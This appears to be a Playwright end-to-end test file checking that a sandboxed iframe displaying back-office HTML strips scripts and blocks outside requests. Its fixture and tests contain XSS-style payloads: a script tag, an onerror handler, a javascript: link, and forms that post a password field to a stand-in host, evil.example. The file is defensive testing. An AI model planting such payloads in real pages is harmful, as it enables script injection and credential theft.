import { beforeEach, describe, expect, it } from 'vitest';
import type { Frame, Request } from 'playwright-core';
import { bundleProbe, openProbePage } from './probe_script';
import { scenarioSessionFrom } from './support/session';

interface Probe {
  show(body: string): void;
  links(): string[];
}

const PNG = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';
const VIDEO = 'https://www.youtube.com/watch?v=';

/** A message body with every vector a hostile or careless back-office text may carry. */
const HOSTILE = [
  '<p id="styled" style="color: rgb(1, 2, 3)">正文</p>',
  `<img id="pic" src="${PNG}" width="10" height="10">`,
  '<p><a id="html-link" href="https://example.test/ok">普通链接</a></p>',
  `<p><a id="html-refused" href="${VIDEO}1">视频链接</a></p>`,
  `<svg width="200" height="40"><a href="${VIDEO}2"><text id="svg-link" x="0" y="20">SVG链接</text></a></svg>`,
  `<svg width="200" height="40" xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="${VIDEO}3"><rect id="svg-xlink" width="100" height="30" fill="#39f"/></a></svg>`,
  `<p><img id="mapped" src="${PNG}" width="100" height="50" usemap="#m"></p><map name="m"><area shape="rect" coords="0,0,100,50" href="${VIDEO}4"></map>`,
  '<form id="steal" action="https://evil.example/steal" method="post"><input name="pwd" value="x"><textarea name="t">t</textarea><select name="s"><option>o</option></select><button type="submit">提交</button></form>',
  "<script>window.vdRan = 'script'</script>",
  `<img src="x" onerror="window.vdRan = 'handler'">`,
  `<a id="js-link" href="javascript:window.vdRan='link'">脚本链接</a>`,
  `<meta http-equiv="refresh" content="0;url=${VIDEO}5">`,
  '<base href="https://evil.example/">',
  '<object data="https://evil.example/o"></object><embed src="https://evil.example/e">',
  '<iframe src="https://evil.example/i"></iframe>',
  '<audio id="sound" src="https://evil.example/a.mp3" autoplay preload="auto"></audio>',
  '<video id="film" preload="auto" autoplay muted><source src="https://evil.example/v.mp4" type="video/mp4"></video>',
  '<style>@font-face { font-family: Outside; src: url(https://evil.example/f.woff2) format("woff2"); } #outside-font { font-family: Outside, serif; }</style>',
  '<p id="outside-font">外部字体</p>',
  '<style>@import url(https://evil.example/s.css);</style>',
].join('');

/** Requests to hosts the frame must never reach (followed web links do load, in the view), and how each ended. */
const attempts = new Map<Request, 'pending' | 'refused by the policy' | 'sent'>();

/**
 * The requests that left the browser for those hosts, once every one has ended: Chromium reports
 * some requests (fonts) before its policy refuses them, and those never leave.
 */
async function outside(): Promise<string[]> {
  for (let waited = 0; [...attempts.values()].includes('pending') && waited < 3000; waited += 50) await new Promise((r) => setTimeout(r, 50));
  return [...attempts].filter(([, end]) => end !== 'refused by the policy').map(([r]) => r.url());
}

const s = scenarioSessionFrom(async () => {
  const opened = await openProbePage(await bundleProbe('test/e2e/support/html_frame_probe_entry.tsx', '__frame', { settings: true, jsx: true }));
  const watched = (r: Request) => /youtube\.com|evil\.example/.test(r.url());
  opened.page.on('request', (r) => void (watched(r) && attempts.set(r, 'pending')));
  opened.page.on('requestfinished', (r) => void (watched(r) && attempts.set(r, 'sent')));
  opened.page.on('requestfailed', (r) => void (watched(r) && attempts.set(r, r.failure()?.errorText === 'csp' ? 'refused by the policy' : 'sent')));
  return opened;
});

async function shown(body = HOSTILE): Promise<Frame> {
  attempts.clear();
  await s.page.evaluate((b) => (window as unknown as { __frame: Probe }).__frame.show(b), body);
  const handle = await s.page.locator('#vd-frame-probe iframe').elementHandle();
  const frame = (await handle!.contentFrame())!;
  await frame.waitForLoadState('load');
  await frame.locator('.clamp1').waitFor();
  return frame;
}

const handedLinks = () => s.page.evaluate(() => (window as unknown as { __frame: Probe }).__frame.links());

describe('back-office HTML in its frame, in Chromium', () => {
  let frame: Frame;
  beforeEach(async () => {
    frame = await shown();
  });

  it.each([
    ['an HTML anchor', '#html-refused', `${VIDEO}1`],
    ['an SVG anchor', '#svg-link', `${VIDEO}2`],
    ['an SVG anchor with xlink:href', '#svg-xlink', `${VIDEO}3`],
    ['an image-map area', '#mapped', `${VIDEO}4`],
  ])('hands %s to the client, which refuses the video site: the frame stays', async (_kind, selector, href) => {
    await frame.locator(selector).click();
    await s.page.waitForFunction((h) => (window as unknown as { __frame: Probe }).__frame.links().includes(h), href);
    expect(frame.url()).toBe('about:srcdoc');
    expect(await s.page.locator('#vd-frame-probe iframe').getAttribute('src')).toBeNull();
    expect(await frame.locator('.clamp1').textContent()).toBe('标题');
    expect(await outside()).toEqual([]);
  });

  it('follows a web link inside the same view, through the hand-over', async () => {
    await frame.locator('#html-link').click();
    await s.page.waitForFunction(() => document.querySelector('#vd-frame-probe iframe')?.getAttribute('src') === 'https://example.test/ok');
    expect(await handedLinks()).toContain('https://example.test/ok');
  });

  it('takes window.open through the same refusal and hand-over, and opens no window', async () => {
    const popups: string[] = [];
    s.page.context().on('page', (p) => popups.push(p.url()));
    expect(await frame.evaluate((h) => window.open(h), `${VIDEO}6`)).toBeNull();
    await s.page.waitForTimeout(200);
    expect(frame.url()).toBe('about:srcdoc');
    expect(await frame.evaluate(() => window.open('https://example.test/opened'))).toBeNull();
    await s.page.waitForFunction(() => document.querySelector('#vd-frame-probe iframe')?.getAttribute('src') === 'https://example.test/opened');
    expect(popups).toEqual([]);
    expect(await outside()).toEqual([]);
  });

  it('carries no form and no field, and its frame cannot submit one', async () => {
    expect(await frame.evaluate(() => document.querySelectorAll('form, input, textarea, select, option, button').length)).toBe(0);
    expect(await s.page.locator('#vd-frame-probe iframe').getAttribute('sandbox')).not.toContain('allow-forms');
    // a form made afterwards goes nowhere either
    await frame.evaluate(() => {
      const f = document.createElement('form');
      f.action = 'https://evil.example/late';
      f.method = 'post';
      const i = document.createElement('input');
      i.name = 'pwd';
      i.value = 'x';
      f.appendChild(i);
      document.body.appendChild(f);
      f.submit();
    });
    await s.page.waitForTimeout(300);
    expect(frame.url()).toBe('about:srcdoc');
    expect(await outside()).toEqual([]);
  });

  it('shows its pictures and styles under a policy without its own scripts, connections or nested frames', async () => {
    expect(await frame.evaluate(() => (document.querySelector('#pic') as HTMLImageElement).naturalWidth)).toBe(1);
    expect(await frame.evaluate(() => getComputedStyle(document.querySelector('#styled')!).color)).toBe('rgb(1, 2, 3)');
    // our own script runs (it fits the pictures)
    expect(await frame.evaluate(() => typeof (window as unknown as { vdFitImages?: unknown }).vdFitImages)).toBe('function');
    const refused = await frame.evaluate(async () => {
      const seen: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
      const script = document.createElement('script');
      script.textContent = "window.vdInjected = 'ran'";
      document.body.appendChild(script);
      const nested = document.createElement('iframe');
      nested.src = 'https://evil.example/nested';
      document.body.appendChild(nested);
      const fetched = await fetch('https://evil.example/c').then(
        () => 'answered',
        () => 'refused',
      );
      await new Promise((r) => setTimeout(r, 200));
      return { seen: [...new Set(seen)].sort(), fetched, injected: (window as unknown as { vdInjected?: string }).vdInjected ?? 'not run' };
    });
    expect(refused).toEqual({ seen: ['connect-src', 'frame-src', 'script-src-elem'], fetched: 'refused', injected: 'not run' });
    expect(await outside()).toEqual([]);
  });

  it('fetches no media, fonts or style sheets from another host while the message is only shown', async () => {
    await frame.evaluate(() => document.fonts.ready);
    await s.page.waitForTimeout(500);
    expect(await frame.evaluate(() => document.querySelectorAll('audio, video, source').length)).toBe(3);
    expect(await outside()).toEqual([]);
  });

  it('still holds scripts, event handlers, script links, meta refresh, base, object and embed', async () => {
    await s.page.waitForTimeout(300);
    const left = await frame.evaluate(() => ({
      ran: (window as unknown as { vdRan?: string }).vdRan ?? 'none',
      scripts: document.querySelectorAll('script').length,
      handlers: [...document.querySelectorAll('*')].filter((e) => [...e.attributes].some((a) => a.name.startsWith('on'))).length,
      scriptLinks: [...document.querySelectorAll('a')].filter((a) => (a.getAttribute('href') ?? '').trim().toLowerCase().startsWith('javascript:')).length,
      refresh: document.querySelectorAll('meta[http-equiv]:not([http-equiv="Content-Security-Policy"])').length,
      base: document.querySelectorAll('base').length,
      plugins: document.querySelectorAll('object, embed, iframe').length,
      baseURI: document.baseURI.startsWith('https://evil.example'),
    }));
    expect(left).toEqual({ ran: 'none', scripts: 2, handlers: 0, scriptLinks: 0, refresh: 0, base: 0, plugins: 0, baseURI: false });
    await frame.locator('#js-link').click();
    await s.page.waitForTimeout(200);
    expect(await frame.evaluate(() => (window as unknown as { vdRan?: string }).vdRan ?? 'none')).toBe('none');
    expect(frame.url()).toBe('about:srcdoc');
    expect(await outside()).toEqual([]);
  });
});
